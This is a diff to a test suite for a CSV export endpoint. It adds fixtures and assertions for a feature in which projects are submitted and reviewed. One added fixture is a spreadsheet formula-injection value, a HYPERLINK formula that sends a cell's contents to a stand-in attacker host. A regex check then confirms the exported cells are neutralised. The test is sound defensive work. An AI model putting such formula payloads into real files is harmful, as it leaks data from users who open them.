@@ -26,6 +26,8 @@ describe.each(backends)('export columns from key sets (%s)', (backend) => {
     await submittedProject(server, owner, { address: '2 Oak', 'design-floorArea': 'typed twice', design: { floorArea: '1,850', hasCooling: false }, notes: 'line\r\nbreak' });
     await submittedProject(server, owner, { address: '3 Ash', zipcode: 0 });
     await submittedProject(server, owner, { address: '5 Pine', zipcode: '80202' });
+    // Cells a spreadsheet would run as formulas: the server's file neutralises them as the app's does.
+    await submittedProject(server, owner, { address: '=HYPERLINK("http://evil.example/?"&A1,"Click")', notes: '\t=1+1', reading: '-14' });
     // Never submitted: in no export.
     await createProject(server, owner, { address: 'draft only', draftOnlyMember: 'x' });
   });
@@ -41,6 +43,8 @@ describe.each(backends)('export columns from key sets (%s)', (backend) => {
     expect(response.statusCode).toBe(200);
     expect(Number(response.headers['x-export-count'])).toBe(records.length);
     expect(response.body).toBe(toCsv(header.headerTitles, formatProjects(records, header.headerProperties)));
+    expect(response.body).toContain(`"'=HYPERLINK(""http://evil.example/?""&A1,""Click"")"`);
+    expect(response.body).not.toMatch(/(^|,)"?[=+@\t]/m);
     return header.headerTitles;
   }
 
@@ -55,7 +59,7 @@ describe.each(backends)('export columns from key sets (%s)', (backend) => {
   it('follows an edit that adds and removes members, and a decision with its reason', async () => {
     const project = await submittedProject(server, owner, { address: '4 Birch', oldMember: 'gone soon' });
     expect(await exportMatchesApp()).toContain('Old Member');
-    const rejected = await server.call('POST', '/api/projectStatusHistory', reviewer.token, { projectID: project.projectID, status: 'Rejected', reason: 'Add the new readings' });
+    const rejected = await server.call('POST', '/api/projectStatusHistory', reviewer.token, { projectID: project.projectID, revision: project.revision, status: 'Rejected', reason: 'Add the new readings' });
     expect(rejected.statusCode).toBe(201);
     const mine = ((await server.call('GET', '/api/ProjectDraft', owner.token)).json() as Array<Record<string, unknown>>).find((record) => record.draftProjectID === project.draftProjectID)!;
     const draft = { ...(mine.draft as Record<string, unknown>) };
